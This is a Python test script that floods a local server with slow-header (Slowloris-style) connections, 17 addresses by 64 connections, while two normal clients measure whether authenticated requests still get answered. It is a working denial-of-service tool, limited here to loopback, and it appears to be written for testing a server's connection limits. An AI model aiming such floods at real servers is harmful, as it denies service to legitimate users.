#!/usr/bin/env python3
"""Slow headers from many client addresses against the server's whole connection limit.

17 client addresses x 64 connections each (1,088, past the default --max-connections of 1,024;
64 is the default per-address limit) send a request header one byte a second, and each opens
again as soon as the server cuts or refuses it. Meanwhile two normal clients from another address
keep asking for /api/auth/me with a session token: one opens a new connection for every request,
as a client that arrives during the flood must, and one keeps the connection it opened before the
flood. Prints how many connections the server held open (its socket descriptors, sampled every
second) and what each normal client got.
"""

import argparse
import http.client
import os
import select
import socket
import sys
import threading
import time
import urllib.parse

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
from attacks import HEADER_START, connect, register_and_login  # noqa: E402


class Flood:
    """The slow-header connections, all served by one thread that wakes once a second."""

    def __init__(self, host, port, addresses, per_address):
        self.host, self.port = host, port
        self.sources = [f"127.0.0.{10 + a}" for a in range(addresses) for _ in range(per_address)]
        self.socks = [None] * len(self.sources)
        self.reopened = 0
        self.done = False

    def drop(self, i):
        self.socks[i].close()
        self.socks[i] = None
        self.reopened += 1

    def run(self):
        while not self.done:
            tick = time.monotonic()
            for i, sock in enumerate(self.socks):
                try:
                    if sock is None:
                        self.socks[i] = connect(self.host, self.port, self.sources[i], timeout=1)
                        self.socks[i].setblocking(False)
                        self.socks[i].send(HEADER_START)
                    else:
                        sock.send(b"a")
                except OSError:
                    if self.socks[i] is not None:
                        self.drop(i)
            # A socket that can be read from has been answered or closed by the server.
            poller = select.poll()
            by_fd = {}
            for i, sock in enumerate(self.socks):
                if sock is not None:
                    poller.register(sock, select.POLLIN)
                    by_fd[sock.fileno()] = i
            for fd, _ in poller.poll(0):
                self.drop(by_fd[fd])
            time.sleep(max(0.0, 1 - (time.monotonic() - tick)))
        for sock in self.socks:
            if sock is not None:
                sock.close()


def server_sockets(pid):
    """The sockets the server holds open: its connections, besides a few of its own."""
    count = 0
    for fd in os.listdir(f"/proc/{pid}/fd"):
        try:
            count += os.readlink(f"/proc/{pid}/fd/{fd}").startswith("socket:")
        except OSError:
            pass
    return count


def ask(conn, token):
    conn.request("GET", "/api/auth/me", headers={"Authorization": f"Bearer {token}"})
    answer = conn.getresponse()
    answer.read()
    return answer.status


def normal_client(host, port, token, stop, keep_connection, results):
    """Answers, failures and the slowest answer of a client asking every 50 ms until `stop`."""
    conn = http.client.HTTPConnection(host, port, timeout=30) if keep_connection else None
    if conn is not None:
        ask(conn, token)  # opened before the flood
    results.update(answers=0, failures=0, times=[])
    while time.monotonic() < stop[0]:
        began = time.monotonic()
        fresh = conn if keep_connection else http.client.HTTPConnection(host, port, timeout=30)
        try:
            if ask(fresh, token) == 200:
                results["answers"] += 1
            else:
                results["failures"] += 1
        except (OSError, http.client.HTTPException):
            results["failures"] += 1
            if keep_connection:
                conn = http.client.HTTPConnection(host, port, timeout=30)  # its next try opens anew
        finally:
            if not keep_connection:
                fresh.close()
        results["times"].append(time.monotonic() - began)
        time.sleep(0.05)


def main():
    parser = argparse.ArgumentParser(description=__doc__.splitlines()[0])
    parser.add_argument("--base-url", required=True)
    parser.add_argument("--pid", type=int, required=True, help="the server's process id")
    parser.add_argument("--addresses", type=int, default=17)
    parser.add_argument("--per-address", type=int, default=64)
    parser.add_argument("--seconds", type=float, default=60)
    args = parser.parse_args()
    parsed = urllib.parse.urlsplit(args.base_url)
    if parsed.hostname not in ("127.0.0.1", "localhost"):
        parser.error("attacks run on loopback only")
    host, port = parsed.hostname, parsed.port

    token = register_and_login(host, port)
    stop = [float("inf")]
    fresh, kept = {}, {}
    clients = [threading.Thread(target=normal_client, args=(host, port, token, stop, keep, results), daemon=True)
               for keep, results in ((False, fresh), (True, kept))]
    flood = Flood(host, port, args.addresses, args.per_address)
    flooder = threading.Thread(target=flood.run, daemon=True)
    baseline = server_sockets(args.pid)
    stop[0] = time.monotonic() + args.seconds
    for thread in clients:
        thread.start()
    flooder.start()
    held = []
    while any(thread.is_alive() for thread in clients):
        time.sleep(1)
        held.append(server_sockets(args.pid) - baseline)
    for thread in clients:
        thread.join()
    flood.done = True
    flooder.join()

    settled = held[5:] or held
    load = open("/proc/loadavg").read().split()[:3]
    print(f"slow-header fill: {args.addresses} addresses x {args.per_address} connections, {args.seconds:.0f} s; "
          f"the server held {min(settled)} to {max(settled)} connections more than before it after its first "
          f"5 s (flood connections opened again {flood.reopened} times)")
    for name, results in (("a new connection per request", fresh), ("one connection kept from before", kept)):
        times = sorted(results["times"]) or [0.0]
        late = sum(1 for t in times if t > 1)
        print(f"  normal client, {name}: {results['answers']} answers, {results['failures']} failures, "
              f"median {times[len(times) // 2] * 1000:.0f} ms, {late} of {len(times)} over 1 s, "
              f"slowest {times[-1] * 1000:.0f} ms")
    print(f"  machine load now {' '.join(load)}")


if __name__ == "__main__":
    main()
